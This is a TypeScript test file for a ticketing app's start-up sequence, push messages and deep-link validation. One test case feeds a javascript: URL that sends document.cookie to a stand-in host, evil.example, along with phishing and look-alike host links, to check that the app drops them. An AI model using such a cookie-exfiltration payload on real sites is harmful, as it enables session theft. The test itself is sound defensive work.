import { startTestApp, type TestApp } from '@test/harness';
import { SIGN_IN_OR_OUT_LINKS } from '@test/link_fixtures';
import { ControlledResolver, serverTicket, startLocationWorld } from '@test/location_fixtures';

import { AppLifecycle } from '@/librarys/app_lifecycle';
import { SHARED_PREFERENCE, SHARED_PREFERENCE_KEYS as K } from '@/manager/config/shared_preferences_key';
import { resetSingletons, setPlatform } from '@/platform/platform';

import {
  futureWait,
  HIGH_IMPORTANCE_CHANNEL,
  initDeepLinks,
  startServices,
  STARTUP_STEP_LIMIT_MS,
} from './startup';

let app: TestApp;
let resolver: ControlledResolver;

/** A fresh process on the test app's data: nothing has opened the store yet. */
async function freshStart(): Promise<void> {
  await app.platform.preferences.settled();
  resetSingletons();
  setPlatform(app.platform);
}

const settle = async () => {
  for (let i = 0; i < 20; i++) await new Promise((r) => setImmediate(r));
};

beforeEach(async () => {
  resolver = new ControlledResolver();
  resolver.mode = 'offline';
  app = await startTestApp(
    { CONNECTIVITY_CHECK_HOST: 'check.example', SERVICE_BASE_URL: 'https://tickets.example/' },
    { dns: resolver },
  );
});
afterEach(() => {
  jest.useRealTimers();
  app.close();
});

describe('the start-up work', () => {
  test('opens the store, flushes, completes with "Done", and the push token is recorded after both', async () => {
    await SHARED_PREFERENCE.setStringWithKey(K.NOTIFICATION_TOKEN, 'old-token');
    app.platform.push.token = 'new-token';
    await freshStart();
    const services = startServices();
    await expect(futureWait()).resolves.toBe('Done');
    await services;
    await settle();
    expect(SHARED_PREFERENCE.getStringWithKey(K.NOTIFICATION_TOKEN, '')).toBe('new-token');
    expect(SHARED_PREFERENCE.getStringWithKey(K.OLD_NOTIFICATION_TOKEN, '')).toBe('old-token');
    expect(app.platform.orientation.locked).toBe(true);
    expect(app.platform.crashReporting.collectionEnabled).toBe(true);
    expect(app.platform.connectivity.listenerCount).toBe(1);
  });

  test('is started once, however often it is asked for', async () => {
    await freshStart();
    expect(futureWait()).toBe(futureWait());
    await futureWait();
  });

  test('a push set-up that rejects keeps neither the first screen nor the store waiting', async () => {
    app.platform.push.failure = new Error('messaging unavailable');
    app.platform.push.token = 'new-token';
    await freshStart();
    const services = startServices();
    await expect(futureWait()).resolves.toBe('Done');
    await services;
    await settle();
    expect(app.logs.has('main#setUpPushMessaging ERROR messaging unavailable')).toBe(true);
    expect(SHARED_PREFERENCE.getStringWithKey(K.NOTIFICATION_TOKEN, 'none')).toBe('none');
  });

  test('a store whose opening fails: the run goes on with an empty store in memory', async () => {
    await freshStart();
    app.platform.preferences.open = () => Promise.reject(new Error('disk gone'));
    await expect(futureWait()).resolves.toBe('Done');
    expect(app.logs.has('main#openPreferences ERROR disk gone')).toBe(true);
    expect(SHARED_PREFERENCE.getBool(K.FIST_TIME_STARTING, false)).toBe(false);
    await expect(SHARED_PREFERENCE.setBool(K.FIST_TIME_STARTING, true)).resolves.toBeUndefined();
    expect(SHARED_PREFERENCE.getBool(K.FIST_TIME_STARTING, false)).toBe(true);
  });

  test.each([
    ['a store that never opens', () => (app.platform.preferences.open = () => new Promise(() => undefined))],
    ['a flush that never answers', () => (resolver.mode = 'held')],
  ])('%s: the first screen comes after the bounded wait', async (_name, hang) => {
    await SHARED_PREFERENCE.setListString([
      '{"order_id":"A","tracking_allowed":true,"tracking_allowed_older":false}',
    ]);
    await freshStart();
    hang();
    jest.useFakeTimers({
      doNotFake: ['nextTick', 'setImmediate', 'queueMicrotask', 'hrtime', 'performance'],
    });
    let done: string | undefined;
    void futureWait().then((v) => (done = v));
    for (let waited = 0; waited < 3 * STARTUP_STEP_LIMIT_MS && done === undefined; waited += 500) {
      await jest.advanceTimersByTimeAsync(500);
    }
    expect(done).toBe('Done');
  });
});

describe('the order of the start-up work', () => {
  test("a switch change queued offline reaches the server before today's tickets are asked for", async () => {
    app.close();
    const world = await startLocationWorld();
    app = world.app;
    const { service } = world;
    try {
      service.tickets.set('A', serverTicket({ order_id: 'A', tracking_allowed: true }));
      await SHARED_PREFERENCE.setBool(K.FIST_SHOW_GUIDE, true);
      await SHARED_PREFERENCE.setListString([
        '{"order_id":"A","tracking_allowed":false,"tracking_allowed_older":true}',
      ]);
      let release!: () => void;
      const answered = new Promise<void>((resolve) => (release = resolve));
      const queriesWhileHeld: number[] = [];
      service.changeReply = async ({ orderId }) => {
        await answered;
        return {
          body: JSON.stringify({ subscriber: { ...service.tickets.get(orderId), tracking_allowed: false } }),
        };
      };
      await freshStart();
      const done = futureWait();
      await service.changesArrived(1);
      // While the switch-off is on its way, tracking is not decided: nobody asks for today's tickets.
      await new Promise((r) => setTimeout(r, 300));
      queriesWhileHeld.push(service.todayQueries.length);
      release();
      await expect(done).resolves.toBe('Done');
      for (let i = 0; i < 100 && service.todayQueries.length === 0; i++)
        await new Promise((r) => setTimeout(r, 20));
      expect(queriesWhileHeld).toEqual([0]);
      expect(service.changes.map((c) => [c.orderId, c.body])).toEqual([['A', { tracking_allowed: false }]]);
      expect(service.todayQueries).toHaveLength(1);
    } finally {
      await service.close();
    }
  });
});

describe('push messages', () => {
  test('a message in the foreground is shown on the high-importance channel', async () => {
    await freshStart();
    await startServices();
    await settle();
    app.platform.push.receive({ messageId: 'm-1', title: '遊漁券', body: '購入ありがとうございます' });
    await settle();
    expect(app.platform.localNotifications.channels).toEqual([HIGH_IMPORTANCE_CHANNEL]);
    expect(app.platform.localNotifications.shown).toEqual([
      {
        channelId: 'high_importance_channel',
        message: { messageId: 'm-1', title: '遊漁券', body: '購入ありがとうございます' },
      },
    ]);
  });
});

describe('deep links', () => {
  const links = () => app.platform.deepLinks;

  test('the launch link is kept without marking it moved; a later one is kept and marked not moved', async () => {
    await SHARED_PREFERENCE.setBool(K.APPLINK_MOVED, true);
    links().initialLink = 'https://tickets.example/subscribers/1?from=mail';
    await initDeepLinks();
    expect(SHARED_PREFERENCE.getStringWithKey(K.APPLINK_URL, '')).toBe(
      'https://tickets.example/subscribers/1?from=mail',
    );
    expect(SHARED_PREFERENCE.getBool(K.APPLINK_MOVED, false)).toBe(true);
    expect(app.logs.has('main#initDeepLinks catchLink = https://tickets.example/subscribers/1')).toBe(true);
    expect(app.logs.lines.join('\n')).not.toContain('from=mail');

    links().arrive('https://tickets.example/bought/7');
    expect(SHARED_PREFERENCE.getStringWithKey(K.APPLINK_URL, '')).toBe('https://tickets.example/bought/7');
    expect(SHARED_PREFERENCE.getBool(K.APPLINK_MOVED, true)).toBe(false);
  });

  test.each([
    ['a launch link the platform cannot give', new Error('no activity'), 'the launch link cannot be had'],
    ['a launch link that is not an address', 'not a link', 'the launch link is not a page of the service'],
  ])('%s is logged and ignored, and later links still arrive', async (_name, initial, logged) => {
    links().initialLink = initial;
    await initDeepLinks();
    expect(SHARED_PREFERENCE.getStringWithKey(K.APPLINK_URL, 'none')).toBe('none');
    expect(app.logs.has(logged)).toBe(true);
    links().arrive('::no address::');
    expect(SHARED_PREFERENCE.getStringWithKey(K.APPLINK_URL, 'none')).toBe('none');
    links().arrive('https://tickets.example/');
    expect(SHARED_PREFERENCE.getStringWithKey(K.APPLINK_URL, 'none')).toBe('https://tickets.example/');
  });

  test('the Twitter sign-in redirect is left to the sign-in, at launch and later, and never logged', async () => {
    links().initialLink = 'twittersdk://?oauth_token=tok-1&oauth_verifier=ver-1';
    await initDeepLinks();
    links().arrive('twittersdk://?oauth_token=tok-2&oauth_verifier=ver-2');
    expect(SHARED_PREFERENCE.getStringWithKey(K.APPLINK_URL, 'none')).toBe('none');
    // Both go to the kept sign-in, which takes only the redirect of its own request token (and leaves one
    // to the sign-in's browser session while that is open).
    await settle();
    expect(app.platform.socialSignIn.calls.filter((c) => c.startsWith('twitter resume'))).toEqual([
      'twitter resume twittersdk://',
      'twitter resume twittersdk://',
    ]);
    expect(app.logs.lines.join('\n')).not.toMatch(/tok-|ver-/);
  });

  test.each([
    [
      'a sign-in kept and a redirect as the intent',
      true,
      'twittersdk://?oauth_token=tok-3&oauth_verifier=v',
      1,
    ],
    ['no sign-in kept', false, 'twittersdk://?oauth_token=tok-3&oauth_verifier=v', 0],
    ['a sign-in kept and a page of the service as the intent', true, 'https://tickets.example/user', 0],
  ] as const)(
    'an activity created anew while the process lived, with %s: the redirect is read when the app comes to the front',
    async (_name, kept, intent, resumes) => {
      links().initialLink = null;
      await initDeepLinks();
      app.platform.socialSignIn.twitterSignInKept = kept;
      links().initialLink = intent;
      const lifecycle = AppLifecycle.getInstance();
      lifecycle.handleAppState('background');
      lifecycle.handleAppState('active');
      await settle();
      // The same intent read at the next return to the front finishes nothing twice.
      lifecycle.handleAppState('background');
      lifecycle.handleAppState('active');
      await settle();
      expect(app.platform.socialSignIn.calls.filter((c) => c.startsWith('twitter resume'))).toHaveLength(
        resumes,
      );
    },
  );

  test.each([
    ['a script', "javascript:fetch('//evil.example/?'+document.cookie)//http", 'javascript: address'],
    ['a foreign page', 'https://evil.example/fake-login?next=x', 'https://evil.example/fake-login'],
    ['the service as user-info', 'https://tickets.example@evil.example/?q=1', 'https://evil.example/'],
    [
      'a look-alike host',
      'https://tickets.example.evil.example/user',
      'https://tickets.example.evil.example/user',
    ],
    ['another scheme', 'http://tickets.example/user', 'http://tickets.example/user'],
  ])('%s is dropped, at launch and later, and logged without its query', async (_name, link, shown) => {
    links().initialLink = link;
    await initDeepLinks();
    links().arrive(link);
    expect(SHARED_PREFERENCE.getStringWithKey(K.APPLINK_URL, 'none')).toBe('none');
    expect(SHARED_PREFERENCE.getBool(K.APPLINK_MOVED, true)).toBe(true);
    expect(app.logs.has(`the launch link is not a page of the service and is dropped: ${shown}`)).toBe(true);
    expect(app.logs.has(`a link is not a page of the service and is dropped: ${shown}`)).toBe(true);
    expect(app.logs.lines.join('\n')).not.toMatch(/cookie|next=|q=1/);
  });

  test.each(SIGN_IN_OR_OUT_LINKS)(
    '%s is dropped, at launch and later, and logged without its query',
    async (_name, path, shown) => {
      const link = `https://tickets.example/${path}`;
      links().initialLink = link;
      await initDeepLinks();
      links().arrive(link);
      expect(SHARED_PREFERENCE.getStringWithKey(K.APPLINK_URL, 'none')).toBe('none');
      expect(SHARED_PREFERENCE.getBool(K.APPLINK_MOVED, true)).toBe(true);
      const logged = `opens a page that signs in or out and is dropped: https://tickets.example/${shown}`;
      expect(app.logs.has(`the launch link ${logged}`)).toBe(true);
      expect(app.logs.has(`a link ${logged}`)).toBe(true);
      expect(app.logs.lines.join('\n')).not.toContain('secret-1');
    },
  );
});
